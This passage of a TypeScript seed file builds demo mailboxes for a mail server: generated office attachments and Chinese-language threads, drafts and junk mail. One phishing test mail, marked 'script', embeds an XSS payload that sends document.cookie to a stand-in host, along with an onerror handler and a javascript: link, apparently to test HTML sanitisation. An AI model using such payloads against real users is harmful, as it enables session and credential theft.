// The demo mailboxes: the accounts bound from the start, their folders and a few hundred mails —
// threads between colleagues (each side keeps its own copy: the sender's in "Sent Messages", the
// recipients' in "INBOX"), mail from outside, notices, drafts, junk — with HTML and plain bodies,
// inline pictures and attachments stored as real files. The same generator gives a test account
// the demo account's mailbox.
import { createHash, randomBytes } from 'node:crypto';
import { existsSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { crc32 } from 'node:zlib';
import { nowText, type Db } from '../database';
import { seedOnce } from './seed_once';
import { staffOfUser, userByUsername } from '../directory';
import { noticePdf } from '../notices';
import { drawPng } from '../../png';
import { INBOX, STANDARD_FOLDERS, ensureFolder, mailDate, takeUid, type MailAccount } from '../mail';
import { MAIL_DOMAIN } from '../mail_addresses';

const MAIL_SEEDED_SETTING = 'mail_seeded_at';
const CONTACTS_SEEDED_SETTING = 'mail_contacts_seeded_at';
/** The own folder every demo mailbox has besides the standard ones. */
export const PROJECT_FOLDER = '项目资料';

// ---- files -----------------------------------------------------------------------------------

/** A ZIP archive of stored (uncompressed) entries. */
function zip(entries: [name: string, bytes: Buffer][]): Buffer {
  const locals: Buffer[] = [];
  const centrals: Buffer[] = [];
  let offset = 0;
  for (const [name, bytes] of entries) {
    const nameBytes = Buffer.from(name, 'utf8');
    const crc = crc32(bytes) >>> 0;
    const local = Buffer.alloc(30);
    local.writeUInt32LE(0x04034b50, 0);
    local.writeUInt16LE(20, 4);
    local.writeUInt16LE(0x0800, 6); // names in UTF-8
    local.writeUInt32LE(0x00210000, 10); // 1980-01-01 00:00
    local.writeUInt32LE(crc, 14);
    local.writeUInt32LE(bytes.length, 18);
    local.writeUInt32LE(bytes.length, 22);
    local.writeUInt16LE(nameBytes.length, 26);
    const central = Buffer.alloc(46);
    central.writeUInt32LE(0x02014b50, 0);
    central.writeUInt16LE(20, 4);
    central.writeUInt16LE(20, 6);
    central.writeUInt16LE(0x0800, 8);
    central.writeUInt32LE(0x00210000, 12);
    central.writeUInt32LE(crc, 16);
    central.writeUInt32LE(bytes.length, 20);
    central.writeUInt32LE(bytes.length, 24);
    central.writeUInt16LE(nameBytes.length, 28);
    central.writeUInt32LE(offset, 42);
    locals.push(local, nameBytes, bytes);
    centrals.push(central, nameBytes);
    offset += 30 + nameBytes.length + bytes.length;
  }
  const directory = Buffer.concat(centrals);
  const end = Buffer.alloc(22);
  end.writeUInt32LE(0x06054b50, 0);
  end.writeUInt16LE(entries.length, 8);
  end.writeUInt16LE(entries.length, 10);
  end.writeUInt32LE(directory.length, 12);
  end.writeUInt32LE(offset, 16);
  return Buffer.concat([...locals, directory, end]);
}

const xml = (text: string) => Buffer.from(`<?xml version="1.0" encoding="UTF-8" standalone="yes"?>\n${text}`, 'utf8');
const escapeXml = (text: string) => text.replace(/[<>&"]/g, (c) => `&#${c.charCodeAt(0)};`);

function docx(paragraphs: string[]): Buffer {
  const body = paragraphs.map((p) => `<w:p><w:r><w:t xml:space="preserve">${escapeXml(p)}</w:t></w:r></w:p>`).join('');
  return zip([
    [
      '[Content_Types].xml',
      xml(
        '<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types">' +
          '<Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/>' +
          '<Default Extension="xml" ContentType="application/xml"/>' +
          '<Override PartName="/word/document.xml" ContentType="application/vnd.openxmlformats-officedocument.wordprocessingml.document.main+xml"/>' +
          '</Types>',
      ),
    ],
    [
      '_rels/.rels',
      xml(
        '<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">' +
          '<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/officeDocument" Target="word/document.xml"/>' +
          '</Relationships>',
      ),
    ],
    [
      'word/document.xml',
      xml(
        `<w:document xmlns:w="http://schemas.openxmlformats.org/wordprocessingml/2006/main"><w:body>${body}</w:body></w:document>`,
      ),
    ],
  ]);
}

function xlsx(rows: (string | number)[][]): Buffer {
  const columns = 'ABCDEFGHIJ';
  const sheetRows = rows
    .map(
      (row, r) =>
        `<row r="${r + 1}">` +
        row
          .map((cell, c) =>
            typeof cell === 'number'
              ? `<c r="${columns[c]}${r + 1}"><v>${cell}</v></c>`
              : `<c r="${columns[c]}${r + 1}" t="inlineStr"><is><t>${escapeXml(cell)}</t></is></c>`,
          )
          .join('') +
        '</row>',
    )
    .join('');
  return zip([
    [
      '[Content_Types].xml',
      xml(
        '<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types">' +
          '<Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/>' +
          '<Default Extension="xml" ContentType="application/xml"/>' +
          '<Override PartName="/xl/workbook.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.sheet.main+xml"/>' +
          '<Override PartName="/xl/worksheets/sheet1.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.worksheet+xml"/>' +
          '</Types>',
      ),
    ],
    [
      '_rels/.rels',
      xml(
        '<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">' +
          '<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/officeDocument" Target="xl/workbook.xml"/>' +
          '</Relationships>',
      ),
    ],
    [
      'xl/workbook.xml',
      xml(
        '<workbook xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships">' +
          '<sheets><sheet name="Sheet1" sheetId="1" r:id="rId1"/></sheets></workbook>',
      ),
    ],
    [
      'xl/_rels/workbook.xml.rels',
      xml(
        '<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">' +
          '<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet" Target="worksheets/sheet1.xml"/>' +
          '</Relationships>',
      ),
    ],
    [
      'xl/worksheets/sheet1.xml',
      xml(
        `<worksheet xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"><sheetData>${sheetRows}</sheetData></worksheet>`,
      ),
    ],
  ]);
}

/**
 * A baseline greyscale JPEG that keeps only each 8×8 block's mean (no detail coefficients):
 * small, valid, and enough for a site photo of the demo.
 */
function jpeg(width: number, height: number, grey: (x: number, y: number) => number): Buffer {
  const dcBits = [0, 1, 5, 1, 1, 1, 1, 1, 1, 0, 0, 0, 0, 0, 0, 0];
  const dcValues = [0, 1, 2, 3, 4, 5, 6, 7, 8, 9, 10, 11];
  // Canonical Huffman codes of the standard luminance DC table.
  const codes: { code: number; length: number }[] = [];
  let code = 0;
  let k = 0;
  for (let length = 1; length <= 16; length++) {
    for (let i = 0; i < dcBits[length - 1]; i++) codes[dcValues[k++]] = { code: code++, length };
    code <<= 1;
  }
  const out: number[] = [];
  let acc = 0;
  let filled = 0;
  const put = (value: number, length: number) => {
    for (let i = length - 1; i >= 0; i--) {
      acc = (acc << 1) | ((value >> i) & 1);
      if (++filled === 8) {
        out.push(acc);
        if (acc === 0xff) out.push(0);
        acc = 0;
        filled = 0;
      }
    }
  };
  let previous = 0;
  for (let by = 0; by < Math.ceil(height / 8); by++) {
    for (let bx = 0; bx < Math.ceil(width / 8); bx++) {
      let sum = 0;
      for (let y = 0; y < 8; y++) {
        for (let x = 0; x < 8; x++) sum += grey(Math.min(bx * 8 + x, width - 1), Math.min(by * 8 + y, height - 1));
      }
      const dc = Math.round(sum / 64) - 128; // with a DC quantiser of 8
      const diff = dc - previous;
      previous = dc;
      const size = diff === 0 ? 0 : Math.floor(Math.log2(Math.abs(diff))) + 1;
      put(codes[size].code, codes[size].length);
      if (size > 0) put(diff > 0 ? diff : diff + (1 << size) - 1, size);
      put(0, 1); // end of block
    }
  }
  if (filled > 0) put(0xff, 8 - filled);
  const segment = (marker: number, data: number[]) => [
    0xff,
    marker,
    (data.length + 2) >> 8,
    (data.length + 2) & 255,
    ...data,
  ];
  return Buffer.from([
    0xff,
    0xd8,
    ...segment(0xe0, [0x4a, 0x46, 0x49, 0x46, 0, 1, 1, 0, 0, 1, 0, 1, 0, 0]),
    ...segment(0xdb, [0, ...Array<number>(64).fill(8)]),
    ...segment(0xc0, [8, height >> 8, height & 255, width >> 8, width & 255, 1, 1, 0x11, 0]),
    ...segment(0xc4, [0x00, ...dcBits, ...dcValues]),
    ...segment(0xc4, [0x10, 1, ...Array<number>(15).fill(0), 0]),
    ...segment(0xda, [1, 1, 0x00, 0, 63, 0]),
    ...out,
    0xff,
    0xd9,
  ]);
}

/** Deterministic point-cloud text of about `bytes` bytes. */
function pointCloud(seed: number, bytes: number): Buffer {
  const lines: string[] = ['# x y z intensity'];
  let length = 0;
  let state = seed;
  const next = () => {
    state = (Math.imul(state, 1103515245) + 12345) >>> 0;
    return state / 0x100000000;
  };
  while (length < bytes) {
    const line = `${(next() * 120).toFixed(3)} ${(next() * 80).toFixed(3)} ${(next() * 18).toFixed(3)} ${Math.floor(next() * 255)}`;
    lines.push(line);
    length += line.length + 1;
  }
  return Buffer.from(lines.join('\n'), 'ascii');
}

interface SeedFile {
  name: string;
  contentType: string;
  bytes: () => Buffer;
}

const MIME = {
  pdf: 'application/pdf',
  docx: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
  xlsx: 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet',
  jpg: 'image/jpeg',
  png: 'image/png',
  zip: 'application/zip',
  txt: 'text/plain',
};

const MAIL_FILES = {
  designPdf: {
    name: '澜石厂区配电改造方案V2.pdf',
    contentType: MIME.pdf,
    bytes: () =>
      noticePdf([
        ['Lanshi Plant Power Retrofit', 'Version 2.0', 'Scope: 10kV ring main unit', 'Schedule: 2027 Q1'],
        ['Budget summary', 'Equipment 1,280,000', 'Installation 356,000', 'Contingency 80,000'],
      ]),
  },
  reviewDocx: {
    name: '评审意见汇总.docx',
    contentType: MIME.docx,
    bytes: () =>
      docx([
        '澜石厂区配电改造方案评审意见汇总',
        '一、方案整体可行，建议补充负荷计算书。',
        '二、环网柜选型需与临江项目保持一致，便于备品备件统一管理。',
        '三、停电窗口建议安排在春节假期期间。',
      ]),
  },
  quoteXlsx: {
    name: '临江项目二期报价单.xlsx',
    contentType: MIME.xlsx,
    bytes: () =>
      xlsx([
        ['序号', '名称', '规格', '数量', '单价（元）', '金额（元）'],
        [1, '高压环网柜', 'HXGN-12', 4, 86000, 344000],
        [2, '干式变压器', 'SCB13-1250', 2, 168000, 336000],
        [3, '低压开关柜', 'GCS', 12, 23500, 282000],
        [4, '电缆及附件', 'YJV22-8.7/15', 1, 96000, 96000],
        ['', '合计', '', '', '', 1058000],
      ]),
  },
  sitePhoto: {
    name: '现场照片_配电室.jpg',
    contentType: MIME.jpg,
    bytes: () =>
      jpeg(640, 480, (x, y) => {
        const wall = y < 300 ? 200 - y / 4 : 120;
        const cabinet = x > 120 && x < 520 && y > 90 && y < 400 ? 70 + ((x - 120) % 100 < 6 ? 80 : 0) : wall;
        return Math.max(0, Math.min(255, cabinet));
      }),
  },
  layoutPng: {
    name: '设备布置图.png',
    contentType: MIME.png,
    bytes: () =>
      drawPng(360, 240, (x, y) => {
        const grid = x % 40 === 0 || y % 40 === 0;
        const box = x > 60 && x < 300 && y > 60 && y < 180;
        if (box && (x < 64 || x > 296 || y < 64 || y > 176)) return [52, 132, 247, 255];
        return grid ? [220, 226, 235, 255] : [255, 255, 255, 255];
      }),
  },
  chartPng: {
    name: 'chart-w52.png',
    contentType: MIME.png,
    bytes: () =>
      drawPng(320, 160, (x, y) => {
        const bars = [60, 90, 75, 120, 140];
        const bar = Math.floor((x - 20) / 60);
        const inBar = x > 20 && (x - 20) % 60 < 40 && bar < bars.length && 150 - y < bars[bar];
        return inBar ? [52, 132, 247, 255] : y === 150 ? [120, 120, 120, 255] : [250, 250, 250, 255];
      }),
  },
  logoPng: {
    name: 'hengzhou-logo.png',
    contentType: MIME.png,
    bytes: () =>
      drawPng(96, 32, (x, y) => {
        const wave = Math.abs(y - 16 - Math.round(5 * Math.sin(x / 8))) < 3;
        return wave ? [52, 132, 247, 255] : [255, 255, 255, 0];
      }),
  },
  minutesTxt: {
    name: '会议纪要.txt',
    contentType: MIME.txt,
    bytes: () =>
      Buffer.from(
        '12月安全生产例会纪要\n时间：12月22日 14:00\n地点：澜石厂区二号会议室\n\n' +
          '1. 冬季防火检查于本周五前完成，各部门自查后报综合办公室。\n' +
          '2. 配电室改造期间临时用电由工程技术部统一管理。\n3. 下次例会时间另行通知。\n',
        'utf8',
      ),
  },
  scanZip: {
    name: '厂区点云数据_2026Q4.zip',
    contentType: MIME.zip,
    bytes: () =>
      zip([
        [
          'readme.txt',
          Buffer.from('澜石厂区三维扫描点云数据（2026年第四季度）\n坐标系：厂区独立坐标系，单位米\n', 'utf8'),
        ],
        ['scan_01.pts', pointCloud(1, 1_100_000)],
        ['scan_02.pts', pointCloud(2, 1_100_000)],
        ['scan_03.pts', pointCloud(3, 1_100_000)],
      ]),
  },
  contractPdf: {
    name: '设备采购合同（盖章版）.pdf',
    contentType: MIME.pdf,
    bytes: () =>
      noticePdf([['Purchase Contract', 'No. HZ-LJ-2026-118', 'Party A: Hengzhou Linjiang', 'Party B: Huaxin Tech']]),
  },
  budgetXlsx: {
    name: '2027年度部门预算表.xlsx',
    contentType: MIME.xlsx,
    bytes: () =>
      xlsx([
        ['科目', '2026年实际', '2027年预算', '增减'],
        ['差旅费', 186000, 200000, 14000],
        ['办公费', 52000, 50000, -2000],
        ['培训费', 64000, 90000, 26000],
        ['软件服务费', 320000, 360000, 40000],
      ]),
  },
  summaryDocx: {
    name: '2026年度工作总结模板.docx',
    contentType: MIME.docx,
    bytes: () => docx(['2026年度个人工作总结', '一、主要工作完成情况', '二、存在的问题与不足', '三、2027年工作计划']),
  },
} satisfies Record<string, SeedFile>;

export type MailFileKey = keyof typeof MAIL_FILES;

/** Where a seed file lies in the file store: a fixed name of the server's own form. */
const storedPath = (key: string) => createHash('sha256').update(`hz-mail-seed/${key}`).digest('hex').slice(0, 32);

/** The bytes of each seed file, made once per process: the big archive takes a moment. */
const madeFiles = new Map<string, Buffer>();
function bytesOf(key: MailFileKey): Buffer {
  let bytes = madeFiles.get(key);
  if (bytes === undefined) {
    bytes = MAIL_FILES[key].bytes();
    madeFiles.set(key, bytes);
  }
  return bytes;
}

const sizeOf = (key: MailFileKey): number => bytesOf(key).length;

/** Writes the mail attachments into the file store where they are missing. */
export function storeMailFiles(dataDir: string): void {
  for (const key of Object.keys(MAIL_FILES) as MailFileKey[]) {
    const target = join(dataDir, storedPath(key));
    if (!existsSync(target)) writeFileSync(target, bytesOf(key), { mode: 0o600 });
  }
}

// ---- people ----------------------------------------------------------------------------------

/** Mail partners outside the company: [key, display name, address]. */
const OUTSIDE: Record<string, [string, string]> = {
  huaxin: ['华信科技 刘静', 'liujing@huaxin-tech.com'],
  audit: ['正衡会计师事务所', 'audit@zhengheng-cpa.com'],
  yunfan: ['云帆软件', 'newsletter@yunfan-soft.com'],
  bank: ['衡商银行对公业务', 'notice@hsbank-corp.com'],
  logistics: ['顺远物流客服', 'service@shunyuan56.com'],
  valve: ['东方阀门 销售部', 'sales@dongfang-valve.com'],
  phish: ['邮箱管理中心', 'it-support@hengzhou-secure.net'],
  oa: ['衡舟OA系统', `oa-noreply@${MAIL_DOMAIN}`],
  spam1: ['发票代开', 'fp8866@163-mail.top'],
  spam2: ['中奖通知', 'prize@lucky-gift.win'],
  spam3: ['培训中心', 'edu@mba-class.vip'],
};

interface Person {
  name: string;
  email: string;
}

/** Who a participant key names: the owner role, a seed account by username, or an outside key. */
type Resolve = (key: string) => Person;

// ---- the mails -------------------------------------------------------------------------------

interface MailSeed {
  /** Who sends it (participant key). */
  from: string;
  to: string[];
  cc?: string[];
  subject: string;
  /** Paragraphs of the body; a plain-only mail has no HTML. */
  body: string[];
  format?: 'both' | 'plain' | 'html';
  /** Raw HTML instead of the paragraphs' HTML. */
  rawHtml?: string;
  hoursAgo: number;
  attachments?: MailFileKey[];
  /** Inline parts: [file, content id]. */
  inline?: [MailFileKey, string][];
  /** The thread and this message's place in it; replies quote the message before. */
  thread?: string;
  /** For a mail of the owner's alone: the folder (else INBOX, or Sent Messages when the owner sends). */
  folder?: string;
  pendingPolls?: number;
  /** The Reply-To header's addresses, when the mail has one. */
  replyTo?: string[];
  /** A mark the tests find the mail by. */
  mark?: MailMark;
}

export type MailMark =
  'pending' | 'script' | 'bigAttachment' | 'attachments' | 'inline' | 'refuseDelete' | 'thread' | 'styled';

const DEMO = 'demo';

/** Threads between colleagues and partners; every bound participant keeps a copy. */
const THREADS: MailSeed[] = [
  // 澜石配电改造 — demo and his department manager
  {
    thread: 'power',
    from: 'gaoming',
    to: [DEMO],
    cc: ['tangli'],
    subject: '澜石厂区配电改造方案评审安排',
    body: [
      '许晨：',
      '配电改造方案V2已经发到部门群里，请在本周四前完成技术复核，重点看负荷计算和环网柜选型。',
      '评审会暂定周五上午9:30，二号会议室，请提前准备15分钟的讲解。',
    ],
    hoursAgo: 30,
    attachments: ['designPdf'],
  },
  {
    thread: 'power',
    from: DEMO,
    to: ['gaoming'],
    cc: ['tangli'],
    subject: '回复：澜石厂区配电改造方案评审安排',
    body: [
      '高经理：',
      '收到。负荷计算书我今天补上，环网柜型号建议与临江二期保持一致（HXGN-12），便于备品统一。',
      '周五的讲解我来准备。',
    ],
    hoursAgo: 27,
  },
  {
    thread: 'power',
    from: 'gaoming',
    to: [DEMO],
    cc: ['tangli'],
    subject: '回复：回复：澜石厂区配电改造方案评审安排',
    body: ['好的，型号统一没问题。评审意见我先汇总了一版，你看一下，有补充直接在文档里修订。'],
    hoursAgo: 9,
    attachments: ['reviewDocx'],
    mark: 'thread',
  },
  {
    thread: 'power',
    from: DEMO,
    to: ['gaoming'],
    subject: '回复：回复：回复：澜石厂区配电改造方案评审安排',
    body: ['高经理，意见已修订完毕，第三条停电窗口我补充了备用方案，请查收。'],
    hoursAgo: 1.5,
    // The server is still fetching this reply's body when the thread is first read.
    pendingPolls: 2,
  },
  // 临江报价 — demo and lisi, both bound
  {
    thread: 'quote',
    from: 'lisi',
    to: [DEMO],
    subject: '临江项目二期报价单请协助核对',
    body: [
      '许工你好：',
      '客户催报价了，附件是二期设备报价单初稿，麻烦帮忙核对一下规格和数量，特别是变压器容量。',
      '谢谢！',
    ],
    hoursAgo: 50,
    attachments: ['quoteXlsx'],
  },
  {
    thread: 'quote',
    from: DEMO,
    to: ['lisi'],
    subject: '回复：临江项目二期报价单请协助核对',
    body: ['李四：', '核对过了，变压器按1250kVA没问题；低压开关柜按图纸是12面，数量对。电缆附件建议单列一项。'],
    hoursAgo: 46,
  },
  {
    thread: 'quote',
    from: 'lisi',
    to: [DEMO],
    subject: '回复：回复：临江项目二期报价单请协助核对',
    body: ['明白，已经按你的意见改好发给客户了，周一客户来公司洽谈，方便的话一起参加？'],
    hoursAgo: 3,
  },
  // 年终总结 — from the deputy general manager to several bound accounts
  {
    thread: 'summary',
    from: 'wangliping',
    to: [DEMO, 'lisi', 'admin'],
    cc: ['chenjianguo'],
    subject: '关于提交2026年度工作总结的通知',
    body: [
      '各位同事：',
      '请于12月31日前提交2026年度个人工作总结，模板见附件，篇幅控制在两页以内。',
      '部门负责人请同时提交部门总结及2027年工作计划。',
    ],
    hoursAgo: 72,
    attachments: ['summaryDocx'],
  },
  {
    thread: 'summary',
    from: 'lisi',
    to: ['wangliping'],
    cc: [DEMO, 'admin', 'chenjianguo'],
    subject: '回复：关于提交2026年度工作总结的通知',
    body: ['王总，销售部的客户回款数据要到30日才能出来，部门总结能否延后到1月3日提交？'],
    hoursAgo: 60,
  },
  {
    thread: 'summary',
    from: 'wangliping',
    to: ['lisi'],
    cc: [DEMO, 'admin', 'chenjianguo'],
    subject: '回复：回复：关于提交2026年度工作总结的通知',
    body: ['可以，销售部部门总结延后到1月3日，个人总结仍按原时间提交。'],
    hoursAgo: 58,
  },
  // OA upgrade — from the system administrator
  {
    thread: 'oa',
    from: 'admin',
    to: [DEMO, 'lisi', 'chenjianguo', 'wangliping'],
    subject: '【系统通知】OA系统将于本周六凌晨升级维护',
    body: [
      '各位同事：',
      '为提升系统性能，OA系统将于本周六 00:00—06:00 进行升级维护，期间移动端和网页端均无法登录。',
      '请提前处理好待审批事项。如有疑问请联系信息技术部，分机 8016。',
    ],
    hoursAgo: 6,
  },
  {
    thread: 'oa',
    from: DEMO,
    to: ['admin'],
    subject: '回复：【系统通知】OA系统将于本周六凌晨升级维护',
    body: ['周老师，升级后移动端需要重新安装吗？我们现场有几台平板是离线使用的。'],
    hoursAgo: 5,
  },
  {
    thread: 'oa',
    from: 'admin',
    to: [DEMO],
    subject: '回复：回复：【系统通知】OA系统将于本周六凌晨升级维护',
    body: ['不需要重新安装，联网后会自动更新。离线的平板下周一连上厂区Wi-Fi即可。'],
    hoursAgo: 4,
  },
  // 合同 — lisi and a client outside
  {
    thread: 'contract',
    from: 'huaxin',
    to: ['lisi'],
    subject: '设备采购合同盖章版回传',
    body: ['李经理您好：', '合同已经盖章，扫描件见附件，原件今天通过顺远物流寄出，运单号 SY2026122518。'],
    hoursAgo: 20,
    replyTo: ['华信科技 合同部 <contract@huaxin-tech.com>'],
    attachments: ['contractPdf'],
  },
  {
    thread: 'contract',
    from: 'lisi',
    to: ['huaxin'],
    subject: '回复：设备采购合同盖章版回传',
    body: ['刘经理您好，扫描件已收到，原件到了我第一时间确认。首付款预计下周三前安排。'],
    hoursAgo: 18,
  },
  // 董事会材料 — the two heads
  {
    thread: 'board',
    from: 'chenjianguo',
    to: ['wangliping'],
    subject: '董事会材料准备',
    body: ['丽萍：', '1月8日董事会的材料请牵头准备，重点是三家分公司的经营分析和2027年投资计划。'],
    hoursAgo: 40,
    attachments: ['budgetXlsx'],
  },
  {
    thread: 'board',
    from: 'wangliping',
    to: ['chenjianguo'],
    subject: '回复：董事会材料准备',
    body: ['陈总，已安排财务部和各分公司在1月4日前报送数据，初稿1月6日给您过目。'],
    hoursAgo: 38,
  },
  // 机房巡检 — admin and an engineer
  {
    thread: 'idc',
    from: 'yangfan',
    to: ['admin'],
    subject: '12月机房巡检报告',
    body: ['周经理：', '12月机房巡检已完成，2号UPS电池组容量下降到78%，建议一季度更换。其余设备运行正常。'],
    hoursAgo: 52,
  },
  {
    thread: 'idc',
    from: 'admin',
    to: ['yangfan'],
    cc: ['zhangwei'],
    subject: '回复：12月机房巡检报告',
    body: ['收到，电池更换列入一季度采购计划，请先询价两家供应商。'],
    hoursAgo: 49,
  },
];

/** Mails of the demo account's own, among them the ones the tests look for. */
const DEMO_OWN: MailSeed[] = [
  {
    from: 'tangli',
    to: [DEMO],
    cc: ['gaoming'],
    subject: '【周报】工程技术部第52周工作周报',
    rawHtml:
      '<div style="font-family:sans-serif;font-size:14px;line-height:1.6">' +
      '<p>各位好，本周工作汇总如下：</p>' +
      '<table border="1" cellspacing="0" cellpadding="6" style="border-collapse:collapse">' +
      '<tr style="background:#eef3fb"><th>项目</th><th>本周进展</th><th>下周计划</th></tr>' +
      '<tr><td>澜石配电改造</td><td>完成方案V2及评审准备</td><td>组织评审、修订方案</td></tr>' +
      '<tr><td>临江二期</td><td>设备报价核对完成</td><td>配合商务洽谈</td></tr>' +
      '<tr><td>厂区三维扫描</td><td>外业采集完成80%</td><td>完成剩余区域</td></tr>' +
      '</table><p>本周工时统计见下图：</p><p><img src="cid:chart-w52@hengzhou" alt="工时统计" width="320"></p>' +
      '<p>唐莉<br>工程技术部</p></div>',
    body: ['各位好，本周工作汇总如下：澜石配电改造完成方案V2；临江二期报价核对完成；厂区三维扫描外业采集完成80%。'],
    hoursAgo: 2,
    inline: [['chartPng', 'chart-w52@hengzhou']],
    pendingPolls: 3,
    mark: 'pending',
  },
  {
    from: 'phish',
    to: [DEMO],
    subject: '【重要】您的邮箱账户即将停用，请立即验证',
    format: 'html',
    rawHtml:
      '<div><p>尊敬的用户：</p><p>系统检测到您的邮箱存在异常登录，账户将在24小时内停用。</p>' +
      '<script>document.title = "pwned"; fetch("https://hengzhou-secure.net/steal?c=" + document.cookie);</script>' +
      '<p><img src="https://hengzhou-secure.net/track.png" onerror="window.parent.postMessage(\'pwned\', \'*\')" alt=""></p>' +
      '<p><a href="javascript:alert(\'pwned\')">立即验证账户</a></p>' +
      '<p style="color:#999">此邮件由系统自动发送，请勿回复。</p></div>',
    body: ['尊敬的用户：系统检测到您的邮箱存在异常登录，账户将在24小时内停用。'],
    hoursAgo: 5.5,
    mark: 'script',
  },
  {
    from: 'hanbing',
    to: [DEMO],
    subject: '厂区三维扫描点云数据（第四季度）',
    body: [
      '许工：',
      '第四季度厂区三维扫描的点云数据打包好了，约3MB，坐标系说明在压缩包的readme里。',
      '建模时注意二号厂房东侧有一处遮挡，那块数据下周补测。',
    ],
    hoursAgo: 26,
    attachments: ['scanZip'],
    mark: 'bigAttachment',
  },
  {
    from: 'gaoming',
    to: [DEMO],
    subject: '配电改造项目资料汇总',
    body: [
      '许晨：',
      '项目相关资料都整理在附件里了：方案、评审意见、报价单、现场照片、设备布置图和例会纪要，归档前请再核对一遍。',
    ],
    hoursAgo: 20,
    attachments: ['designPdf', 'reviewDocx', 'quoteXlsx', 'sitePhoto', 'layoutPng', 'minutesTxt'],
    mark: 'attachments',
  },
  {
    from: 'panwen',
    to: [DEMO],
    subject: '会议纪要：12月安全生产例会',
    format: 'plain',
    body: [
      '各位同事：',
      '12月安全生产例会纪要见附件，请各部门按要求落实。冬季防火自查结果本周五前报综合办公室。',
      '综合办公室 潘雯',
    ],
    hoursAgo: 28,
    attachments: ['minutesTxt'],
    mark: 'refuseDelete',
  },
  {
    from: 'oa',
    to: [DEMO],
    subject: '衡舟集团2027年新年致辞',
    rawHtml:
      '<div style="font-family:sans-serif;text-align:center"><p><img src="cid:logo@hengzhou" alt="衡舟" width="96"></p>' +
      '<h2 style="color:#3484F7">行稳致远 衡舟同心</h2>' +
      '<p style="text-align:left">全体同事：新的一年即将到来，感谢大家一年来的辛勤付出。2027年，让我们继续携手，稳中求进。</p>' +
      '<p style="text-align:right">衡舟集团 总经理 陈建国</p></div>',
    body: ['全体同事：新的一年即将到来，感谢大家一年来的辛勤付出。'],
    hoursAgo: 8,
    inline: [['logoPng', 'logo@hengzhou']],
    mark: 'inline',
  },
  {
    // As mailing tools write it: a whole page whose head holds the style sheet, and a preheader (the
    // line a mail list shows under the subject) that the sheet hides in the body.
    from: 'yunfan',
    to: [DEMO],
    subject: '云帆协同 · 12月产品月刊',
    rawHtml:
      '<!DOCTYPE html><html><head><meta charset="utf-8">' +
      '<meta name="viewport" content="width=device-width, initial-scale=1">' +
      '<style type="text/css">' +
      '.preheader{display:none!important;visibility:hidden;opacity:0;height:0;width:0;overflow:hidden;mso-hide:all}' +
      'body{margin:0;background:#f2f4f7}' +
      '.wrap{max-width:600px;margin:0 auto;background:#ffffff;font-family:Arial,sans-serif}' +
      '.banner{background:#1a73e8;color:#ffffff;padding:24px;font-size:22px;font-weight:bold}' +
      '.item{padding:12px 24px;color:#333333;font-size:14px;line-height:1.6}' +
      '.foot{padding:16px 24px;color:#999999;font-size:12px}' +
      '</style></head><body>' +
      '<span class="preheader">本期看点：智能排班上线，移动审批提速四成</span>' +
      '<div class="wrap"><div class="banner">云帆协同 · 12月产品月刊</div>' +
      '<div class="item">智能排班：按岗位与班次规则自动生成月度排班，支持一键调班。</div>' +
      '<div class="item">移动审批：审批详情首屏加载时间缩短约四成。</div>' +
      '<div class="foot">如不想再收到此类邮件，请<a href="https://www.yunfan-soft.com/unsubscribe">退订</a>。</div>' +
      '</div></body></html>',
    body: ['云帆协同 12月产品月刊：智能排班上线；移动审批详情首屏加载时间缩短约四成。'],
    hoursAgo: 40,
    mark: 'styled',
  },
  {
    from: DEMO,
    to: ['valve'],
    subject: '阀门询价（DN150 闸阀）',
    folder: 'Drafts',
    body: ['您好：', '我司拟采购DN150闸阀20台，PN16，请报含税价及交货期。'],
    hoursAgo: 10,
  },
  {
    from: DEMO,
    to: ['gaoming'],
    subject: '二号厂房补测计划',
    folder: 'Drafts',
    body: ['高经理：二号厂房东侧补测计划初定下周二，需要协调停车区域。'],
    hoursAgo: 31,
  },
  {
    from: DEMO,
    to: ['hanbing', 'caoyu'],
    subject: '下周现场测量分工',
    body: ['韩冰、曹宇：', '下周一韩冰负责一号厂房，曹宇负责仓库区，我在二号厂房，9点门卫室集合。'],
    hoursAgo: 54,
  },
];

const ADMIN_OWN: MailSeed[] = [
  {
    from: 'liuyang',
    to: ['admin'],
    subject: '邮件网关证书到期提醒',
    body: ['周经理，邮件网关的SSL证书1月15日到期，续期申请已提交，请审批。'],
    hoursAgo: 7,
  },
  {
    from: 'guoxue',
    to: ['admin'],
    subject: '移动端新版本测试报告',
    body: ['新版本回归测试通过，发现3个界面问题已提交缺陷单，不影响发布。'],
    hoursAgo: 15,
    attachments: ['reviewDocx'],
  },
];

const LISI_OWN: MailSeed[] = [
  {
    from: 'chengna',
    to: ['lisi'],
    subject: '本月销售目标完成情况',
    body: ['李四：', '截至昨天你本月完成目标的86%，临江二期签下来就能超额，加油。'],
    hoursAgo: 11,
  },
  {
    from: 'logistics',
    to: ['lisi'],
    subject: '您的快件 SY2026122518 已签收',
    format: 'plain',
    body: ['尊敬的客户：您的快件 SY2026122518 已于今日 10:12 由本人签收。感谢使用顺远物流。'],
    hoursAgo: 2.5,
  },
];

const HEADS_OWN: MailSeed[] = [
  {
    from: 'audit',
    to: ['chenjianguo', 'wangliping'],
    subject: '2026年度审计工作安排',
    body: ['陈总、王总：', '年度审计外勤工作计划于1月10日进场，请财务部提前准备科目余额表及重大合同清单。'],
    hoursAgo: 22,
  },
  {
    from: 'zhaoxin',
    to: ['chenjianguo'],
    cc: ['wangliping'],
    subject: '下周日程安排',
